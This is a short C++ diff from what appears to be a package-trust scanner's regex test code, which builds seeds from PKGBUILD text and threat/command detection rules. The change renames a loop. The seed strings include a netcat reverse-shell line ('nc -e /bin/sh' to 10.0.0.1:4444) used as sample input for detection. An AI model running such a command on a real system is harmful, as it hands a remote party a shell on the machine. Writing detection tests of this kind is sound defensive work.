@@ -34,8 +34,8 @@ std::vector<std::string> regex_seeds(const std::string& pkgbuild) {
     for (const trust::ThreatRule& rule : trust::threat_rules) {
         seeds.push_back(std::string(rule.pattern) + "\n" + pkgbuild);
     }
-    for (std::string_view pattern : trust::command_patterns) {
-        seeds.push_back(std::string(pattern) + "\nnc -e /bin/sh 10.0.0.1 4444; python3 -c 'x'");
+    for (const trust::CommandRule& rule : trust::command_rules) {
+        seeds.push_back(std::string(rule.pattern) + "\nnc -e /bin/sh 10.0.0.1 4444; python3 -c 'x'");
     }
     for (const char* seed : {"(?i:ab)+c|\\<w\\w*\\>\nxAbABc wörd w", "[^\\s\\d]{2,3}?x\nab1 cdx äöx",
                              "^a|b$|\\bc\\B\na cb bc", "x*?y??z+?\nxxyzz", "(?-i:A)(?i)b\nAB ab Ab",
